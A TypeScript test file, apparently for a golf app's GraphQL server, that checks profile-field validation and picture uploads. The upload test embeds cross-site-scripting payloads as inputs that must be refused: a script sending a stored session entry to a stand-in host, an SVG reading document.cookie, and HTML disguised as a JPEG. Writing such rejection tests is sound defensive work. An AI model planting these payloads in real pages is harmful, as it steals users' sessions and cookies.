/*
 * Sends profile changes and pictures that must be refused, next to ones that must be accepted, all
 * as the signed-in member 1001. After a refusal the tests check that the server still answers, and
 * they compare the stored profile or pictures to see that nothing was kept. The accepted cases are
 * then read back through the me query or the picture's own address.
 */
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { useStandInServer } from './testServer';

const kari = { token: 'kari-token', memberId: '1001' };
const setProfile = 'mutation SetProfile($input: SetProfileInput!) { setProfile(input: $input) { email visibility birthday teeLength club { id } profileFilename } }';
const me = '{ me { email visibility birthday teeLength club { id } profileFilename } }';
const signIn = 'query Q($input: AuthMeInput!) { AuthQueries { authMe(input: $input) { token } } }';

describe('stand-in profile changes from a hostile member', () => {
  const { server, post, stillAnswers } = useStandInServer({ signedIn: kari });
  // Returns the whole answer, errors included, so a test can look at a refusal as easily as at a
  // changed profile.
  const change = (options: Record<string, unknown>) => post(setProfile, { input: { options } }, kari.token);

  it("refuses another member's e-mail address in any case, and both still sign in with their own", async () => {
    // One address differs only in case, the other also has a leading space: both have to match the
    // other member's address once trimmed and lowered.
    for (const email of ['ANNA@example.com', ' anna@EXAMPLE.com']) {
      const answer = await change({ email });
      assert.equal(answer.errors?.[0]?.extensions?.code, 'BAD_USER_INPUT', email);
      assert.match(answer.errors?.[0]?.message ?? '', /already an account/);
      await stillAnswers();
    }
    // Signing in and then asking whoAmI shows that each address still leads to its own account
    // after the refused changes.
    for (const [username, password, memberId] of [
      ['anna@example.com', 'fairway-7-up', '1002'],
      ['member@example.com', 'birdie-4-all', '1001'],
    ]) {
      const { token } = (await post(signIn, { input: { username, password } })).data.AuthQueries.authMe;
      assert.equal((await post('{ whoAmI }', {}, token)).data.whoAmI, memberId, username);
    }
    // The own address in other letters is the member's to keep.
    assert.equal((await change({ email: 'Member@Example.com' })).data.setProfile.email, 'Member@Example.com');
  });

  it('refuses fields the profile cannot hold, each with its reason, and keeps the profile as it was', async () => {
    // Taken before the refused changes and compared after them, which also catches the valid half
    // of a mixed change being saved.
    const before = (await post(me, {}, kari.token)).data.me;
    // The dates fail for different reasons: "next tuesday" has the wrong form, while "1984-02-31"
    // has the right form but names a day that doesn't exist. A null visibility is refused too,
    // since only leaving the field out means no change.
    const cases: [Record<string, unknown>, RegExp][] = [
      [{ visibility: 'everyone' }, /visibility/],
      [{ visibility: null }, /visibility/],
      [{ birthday: 'next tuesday' }, /birthday/],
      [{ birthday: '1984-02-31' }, /birthday/],
      [{ teeLength: -5 }, /tee length/],
      [{ teeLength: 100_000 }, /tee length/],
      [{ clubId: '999999' }, /club/i],
      // One bad field spoils the whole change.
      [{ visibility: 'public', clubId: 'nowhere' }, /club/i],
    ];
    for (const [options, reason] of cases) {
      const answer = await change(options);
      assert.match(answer.errors?.[0]?.message ?? '', reason, JSON.stringify(options));
      assert.equal(answer.errors?.[0]?.extensions?.code, 'BAD_USER_INPUT');
      await stillAnswers();
    }
    assert.deepEqual((await post(me, {}, kari.token)).data.me, before);
  });

  it('takes every value the profile screen and the privacy row send', async () => {
    const before = (await post(me, {}, kari.token)).data.me;
    // These are sent in order to the same member, so the last value for each field is the one
    // expected below: public after private, and 9144 after 0. The clubName sent along isn't a
    // field the server copies.
    const sent: Record<string, unknown>[] = [
      { visibility: 'private' },
      { visibility: 'public' },
      { birthday: '1984-05-17T00:00:00.000Z' },
      { teeLength: 0 },
      { teeLength: 9144 },
      { clubId: '105', clubName: 'Sol & Sand Golf' },
    ];
    for (const options of sent) assert.equal((await change(options)).errors, undefined, JSON.stringify(options));
    assert.deepEqual((await post(me, {}, kari.token)).data.me, {
      ...before,
      visibility: 'public',
      birthday: '1984-05-17T00:00:00.000Z',
      teeLength: 9144,
      club: { id: '105' },
    });
  });

  /** Sends a profile picture as the app does: a multipart request with the file part. */
  async function sendPicture(bytes: Buffer, type: string, name: string) {
    const form = new FormData();
    // The picture's place in the variables holds null, and the map ties the part named 0 to that
    // path, so the server can put the file there. The parts are appended as operations, map, file,
    // the order that GraphQL multipart uploads call for.
    form.append('operations', JSON.stringify({ query: setProfile, variables: { input: { options: { profileImage: null } } } }));
    form.append('map', JSON.stringify({ 0: ['variables.input.options.profileImage'] }));
    form.append('0', new Blob([new Uint8Array(bytes)], { type }), name);
    // No content type is set by hand: fetch derives it from the form, with the boundary the server
    // needs to split the parts. The apollo-require-preflight header is there because Apollo
    // Server's request-forgery check turns away multipart posts that lack such a header.
    const response = await fetch(server().graphqlUrl, { method: 'POST', headers: { 'x-auth-token': kari.token, 'apollo-require-preflight': 'true' }, body: form });
    return (await response.json()) as { data?: { setProfile: { profileFilename: string } | null }; errors?: { extensions?: { code?: string } }[] };
  }

  it('keeps a picture only when its bytes are a picture, and serves it as that picture', async () => {
    // The first two declare what they are; the third claims to be a JPEG in both type and name, so
    // only a look at the bytes can refuse it.
    const refused: [string, string, string][] = [
      ['<script>fetch("//x/?" + localStorage.getItem("persist:201001"))</script>', 'text/html', 'me.html'],
      ['<svg xmlns="http://www.w3.org/2000/svg" onload="alert(document.cookie)"/>', 'image/svg+xml', 'me.svg'],
      // A page dressed as the JPEG the app says every picture is.
      ['<!doctype html><body onload="alert(1)">', 'image/jpeg', 'me.jpg'],
    ];
    for (const [text, type, name] of refused) {
      const answer = await sendPicture(Buffer.from(text), type, name);
      assert.equal(answer.errors?.[0]?.extensions?.code, 'BAD_USER_INPUT', name);
      await stillAnswers();
    }
    // A refused upload must leave nothing behind, not merely answer with an error.
    assert.equal(server().state.pictures.size, 0);

    // The app sends a PNG from the library as a JPEG: it is kept, and served, as a PNG.
    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==', 'base64');
    const { data } = await sendPicture(png, 'image/jpeg', 'IMG_0001.jpg');
    // The name is the member's id, 16 hex digits and an extension taken from the bytes: .png,
    // although the upload was called .jpg.
    assert.match(data?.setProfile?.profileFilename ?? '', /^1001-[0-9a-f]{16}\.png$/);
    const served = await fetch(`${server().url}/bucket/tolb-prod/trov/pictures/${data?.setProfile?.profileFilename}`);
    assert.equal(served.headers.get('content-type'), 'image/png');
    // Compared byte for byte, so the picture has to be stored and served without re-encoding.
    assert.deepEqual(Buffer.from(await served.arrayBuffer()), png);
  });
});
